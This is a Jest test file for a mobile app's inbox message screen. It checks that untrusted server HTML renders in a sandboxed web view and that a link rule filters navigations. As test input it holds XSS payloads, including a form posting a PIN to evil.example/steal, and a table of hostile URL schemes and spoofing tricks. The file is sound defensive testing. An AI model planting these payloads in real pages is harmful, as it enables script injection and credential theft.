/*
 * Renders the real InboxDetail in a navigator, with a fake server answering for message 4, and
 * inspects the props it hands to the web view. The web view mock pushes the props of each render
 * into mockNativeViews, so lastView gives the latest ones, navigation handler included. The tests
 * call that handler directly with an address, then look at its return value, the source of the
 * view rendered last, the link mocks and the current route.
 */
import { createNavigationContainerRef, NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, render } from '@testing-library/react-native';

import type { InboxStackParamList } from '../../app/routes';
import { constants } from '../../config/constants';
import { openURL } from '../../platform/links';
import { openAppLink } from '../../platform/links/incoming';
import { htmlDocument } from '../../platform/webview/address';
import { set } from '../../session/sessionStore';
import { fakeServer, settle } from '../home/testing/fakeServer';
import InboxDetail, { MESSAGE_VIEWPORT } from './InboxDetail';

// Jest hoists these calls above the imports, so InboxDetail is loaded with the fakes although its
// import stands earlier in the text.
jest.mock('../../platform/alert', () => ({ showAlert: jest.fn() }));
// The require sits inside the factory because a hoisted factory cannot use the imported bindings.
// Secure storage is thus served by the same module that provides fakeServer.
jest.mock('../../platform/secureStore', () => require('../home/testing/fakeServer'));
jest.mock('../../platform/links', () => ({ openURL: jest.fn(async () => undefined) }));
jest.mock('../../platform/links/incoming', () => ({ openAppLink: jest.fn() }));
// The phone's web view itself is native: it stands in as a record of what it was given.
jest.mock('react-native-webview', () => ({
  WebView: (props: Record<string, unknown>) => {
    mockNativeViews.push(props);
    return null;
  },
}));

/**
 * The web view props these tests look at. The optional ones matter by their absence too: onMessage
 * and injectedJavaScript must stay undefined.
 */
type NativeProps = {
  source: { html?: string; baseUrl?: string; uri?: string };
  javaScriptEnabled?: boolean;
  domStorageEnabled?: boolean;
  injectedJavaScript?: string;
  onMessage?: unknown;
  onShouldStartLoadWithRequest?: (request: { url: string; navigationType?: string; isTopFrame?: boolean }) => boolean;
};
/**
 * The "mock" prefix is what allows a hoisted jest.mock factory to refer to this variable. The
 * factory touches it only when a view renders, by which time this line has run.
 */
const mockNativeViews: Record<string, unknown>[] = [];
const lastView = () => mockNativeViews[mockNativeViews.length - 1] as NativeProps;

// An inbox message is server HTML shown on the phone with scripts off and no bridge to the app.
// Every navigation its page starts (a tap, a refresh, a frame) is stopped and goes through the
// inbox's link rule: a secure page loads in place, an app address goes to the app's own link
// handling, anything else does nothing.

const HOSTILE =
  '<script>window.ReactNativeWebView.postMessage("pin")</script><img src=x onerror="alert(1)">' +
  '<iframe srcdoc="<script>alert(1)</script>"></iframe><meta http-equiv="refresh" content="0;url=javascript:alert(1)">' +
  '<base href="https://evil.example/"><form action="https://evil.example/steal"><input name="pin"></form>' +
  '<svg onload="alert(1)"><script>alert(1)</script></svg><a href="javascript:alert(1)">win</a>';
const BASE = `${constants.api.base}/`;

const Stack = createNativeStackNavigator<InboxStackParamList>();
const navigation = createNavigationContainerRef<InboxStackParamList>();
const Empty = () => null;

/**
 * Starts on Inbox and navigates from there, so the stack is ['Inbox', 'InboxDetail'] and the
 * app-link rows can check that the detail has been taken off again.
 */
async function showMessage() {
  await render(
    <NavigationContainer ref={navigation}>
      <Stack.Navigator>
        <Stack.Screen name="Inbox" component={Empty} />
        <Stack.Screen name="InboxDetail" component={InboxDetail} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
  await act(async () => navigation.navigate('InboxDetail', { id: 4 }));
  await settle();
}

beforeEach(async () => {
  jest.clearAllMocks();
  // Emptied in place because clearAllMocks resets only jest.fn mocks; otherwise lastView could
  // return a view left by an earlier test.
  mockNativeViews.length = 0;
  await set('userToken', 'Bearer t');
  fakeServer({ 'GET /inboxes/detail/4': { status: 200, body: { data: { id: 4, title: 'Promo', description: HOSTILE, image: '' } } } });
});

it('shows the text as written, with scripts and storage off and nothing to talk to the app through', async () => {
  await showMessage();
  const view = lastView();
  expect(view.source).toEqual({ html: htmlDocument(HOSTILE, { viewport: MESSAGE_VIEWPORT }), baseUrl: BASE });
  expect(view).toMatchObject({ javaScriptEnabled: false, domStorageEnabled: false, setSupportMultipleWindows: false });
  expect(view.injectedJavaScript).toBeUndefined();
  expect(view.onMessage).toBeUndefined();
});

// The address the message page asks to load (tap, refresh or frame) -> what happens.
const rows: [string, string, 'in place' | 'app link' | 'nothing'][] = [
  ['a secure page', 'https://tamvo.example/help', 'in place'],
  ['a secure page that claims another host', 'https://tamvo.example@evil.example/', 'in place'],
  ['an app link', 'tamvo://tamvo/charity/5', 'app link'],
  ['an app link in capitals', 'TAMVO://tamvo/charity/5', 'app link'],
  ['an app link carrying a web address', 'tamvo://tamvo/charity/5?next=https://evil.example/', 'app link'],
  ['a script address', 'javascript:alert(1)', 'nothing'],
  ['a script address that names a secure page', 'javascript:alert("https://x")', 'nothing'],
  ['a data address', 'data:text/html,<script>alert(1)</script>', 'nothing'],
  ['a data address that names a secure page', 'data:text/html,https://tamvo.example/', 'nothing'],
  ['a vbscript address', 'vbscript:msgbox(1)', 'nothing'],
  ['a file address', 'file:///data/data/id.tamvo/shared_prefs', 'nothing'],
  ['an unencrypted page', 'http://evil.example/', 'nothing'],
  ['a web address inside another', 'about:blank#https://tamvo.example/', 'nothing'],
  ['a telephone number', 'tel:+628123456', 'nothing'],
  ['a text message', 'sms:+628123456?body=PIN', 'nothing'],
  ['an intent', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'nothing'],
  ['a secure page with a backslash host', 'https:\\\\evil.example\\', 'nothing'],
  ['a secure page with a null byte', 'https://tamvo.example/\u0000', 'nothing'],
  ['a secure page with blanks', 'https://tamvo.example/ help', 'nothing'],
  ['an overlong secure page', `https://tamvo.example/${'a'.repeat(3000)}`, 'nothing'],
  ['a right-to-left app link', '\u202etamvo://tamvo/charity/5', 'nothing'],
];

it.each(rows)('%s: the page does not load it itself; the link rule says %s', async (_name, url, effect) => {
  await showMessage();
  // Taken before the navigation: its handler is the one called, and its source is what the view
  // must still show when nothing loads in place.
  const messageView = lastView();
  // Stays undefined if the view was given no handler, so a missing handler fails the toBe(false)
  // check instead of passing unnoticed.
  let allowed: boolean | undefined;
  await act(async () => {
    allowed = messageView.onShouldStartLoadWithRequest?.({ url, navigationType: 'click', isTopFrame: true });
  });
  await settle();
  expect(allowed).toBe(false);

  const shown = lastView();
  if (effect === 'in place') {
    expect(shown.source).toEqual({ uri: url });
    // The page gets scripts of its own, never a way to reach the app.
    expect(shown.onMessage).toBeUndefined();
    expect(shown.injectedJavaScript).toBeUndefined();
  } else {
    expect(shown.source).toEqual(messageView.source);
  }
  if (effect === 'app link') {
    expect(openAppLink).toHaveBeenCalledWith(url);
    expect(navigation.getRootState()?.routes.map((route) => route.name)).toEqual(['Inbox']);
  } else {
    expect(openAppLink).not.toHaveBeenCalled();
    expect(navigation.getCurrentRoute()?.name).toBe('InboxDetail');
  }
  // Holds for all three effects: no row hands its address to openURL, not even the telephone and
  // text message ones.
  expect(openURL).not.toHaveBeenCalled();
});

it('lets only its own document load: the base address and the empty page', async () => {
  await showMessage();
  const handle = lastView().onShouldStartLoadWithRequest;
  // Here the handler must answer true, the reverse of the table above. Refusing these two
  // addresses would stop the message's own document, which is given as html with BASE as its base
  // address.
  expect([BASE, 'about:blank'].map((url) => handle?.({ url, navigationType: 'other', isTopFrame: true }))).toEqual([true, true]);
  expect(openAppLink).not.toHaveBeenCalled();
});
